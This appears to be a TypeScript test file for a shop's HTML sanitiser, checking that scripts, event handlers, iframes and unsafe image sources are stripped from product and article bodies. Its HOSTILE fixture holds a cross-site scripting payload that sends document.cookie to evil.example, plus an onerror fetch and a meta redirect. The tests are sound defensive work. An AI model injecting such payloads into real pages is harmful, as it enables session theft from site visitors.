/*
 * Checks that rich text loses everything but a small set of tags and attributes before it reaches
 * the app. The table tries sanitizeRichText directly, one kind of markup per row. The second part
 * stores a hostile body in the database and reads it back through the product and article calls,
 * to show that these answers are sanitised as well.
 */
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { sanitizeRichText } from '../src/shop/sanitize.ts';
import { forEachDatabase } from './helpers.ts';

describe('sanitizeRichText', () => {
  // Each row is a title, the input and the exact output. Scripts go together with their text,
  // while a link loses its tag and keeps its words. A picture stays only with a source under
  // /data/upload/ or a web address, and otherwise vanishes whole. Kept br and img tags come out
  // self-closed.
  const cases: Array<[string, string, string]> = [
    [
      'keeps the allowed text tags',
      '<h3>补水</h3><p><strong>深层</strong><em>保湿</em><br></p>',
      '<h3>补水</h3><p><strong>深层</strong><em>保湿</em><br /></p>',
    ],
    [
      'keeps lists',
      '<ul><li>一</li></ul><ol><li>二</li></ol>',
      '<ul><li>一</li></ul><ol><li>二</li></ol>',
    ],
    ['drops scripts with their text', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['drops event handlers', '<p onclick="steal()">a</p>', '<p>a</p>'],
    [
      'drops inline styles',
      '<div style="position:fixed">a</div><span style="x">b</span>',
      '<div>a</div><span>b</span>',
    ],
    ['keeps text of links but not the link', '<a href="javascript:alert(1)">看</a>', '看'],
    [
      'keeps an upload picture',
      '<img src="/data/upload/shop/article/a.png" alt="图">',
      '<img src="/data/upload/shop/article/a.png" alt="图" />',
    ],
    [
      'keeps a web picture',
      '<img src="https://example.org/a.png">',
      '<img src="https://example.org/a.png" />',
    ],
    ['drops a javascript picture', '<img src="javascript:alert(1)">', ''],
    ['drops a data picture', '<img src="data:image/png;base64,AAAA">', ''],
    ['drops a picture from another local path', '<img src="/etc/passwd">', ''],
    ['drops a protocol-relative picture', '<img src="//evil.example/a.png">', ''],
    [
      'drops picture handlers',
      '<img src="/data/upload/a.png" onerror="x()">',
      '<img src="/data/upload/a.png" />',
    ],
    ['drops iframes', '<iframe src="https://example.org"></iframe><p>b</p>', '<p>b</p>'],
  ];
  for (const [title, input, expected] of cases) {
    it(title, () => {
      assert.equal(sanitizeRichText(input), expected);
    });
  }
});

/**
 * Mixes harmless parts with harmful ones, so the tests can tell careful removal from dropping the
 * whole body: the paragraph, the picture and the text of the div must survive.
 */
const HOSTILE =
  '<p>好物</p><script>new Image().src="https://evil.example/b?"+document.cookie</script>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<img src="/data/upload/shop/a.png" onerror="fetch(\'https://evil.example\')">' +
  '<iframe src="https://evil.example/"></iframe><div style="height:50000px">长</div>';

forEachDatabase('bodies written straight to the database', (ctx) => {
  // Turns the whole answer back into JSON text, so one pattern can search every field. Quotes
  // inside a body therefore appear with a backslash, as in the picture pattern below.
  const answered = async (act: string, op: string, body: Record<string, unknown>) =>
    JSON.stringify(await ctx.call(act, op, { client: 'android', v: 1.01, web_id: 9, ...body }));

  it('reach the app sanitised: a product body and an article', async () => {
    const goods = await ctx.db.selectFrom('goods').select('goods_id').executeTakeFirstOrThrow();
    const article = await ctx.db
      .selectFrom('articles')
      .select('article_id')
      .executeTakeFirstOrThrow();
    // The update goes straight to the table, past anything that might clean a body when it is
    // saved. Only sanitising on the way out can make the checks pass.
    await ctx.db
      .updateTable('goods')
      .set({ goods_body: HOSTILE })
      .where('goods_id', '=', goods.goods_id)
      .execute();
    await ctx.db
      .updateTable('articles')
      .set({ brief: HOSTILE })
      .where('article_id', '=', article.article_id)
      .execute();
    const answers = [
      await answered('goods', 'goods_detail', { goods_id: goods.goods_id }),
      await answered('article', 'article_show', { article_id: article.article_id }),
    ];
    for (const answer of answers) {
      assert.match(answer, /<p>好物<\/p>/);
      // The stored path has no host, but the answer must give a complete address, with the onerror
      // handler gone.
      assert.match(answer, /<img src=\\"http:\/\/[^"]+\/data\/upload\/shop\/a.png\\" \/>/);
      assert.match(answer, /<div>长<\/div>/);
      // Searches the entire answer in any letter case, so a leftover counts wherever it turns up,
      // in another field too.
      assert.doesNotMatch(answer, /script|refresh|onerror|iframe|evil|style=/i);
    }
  });
});
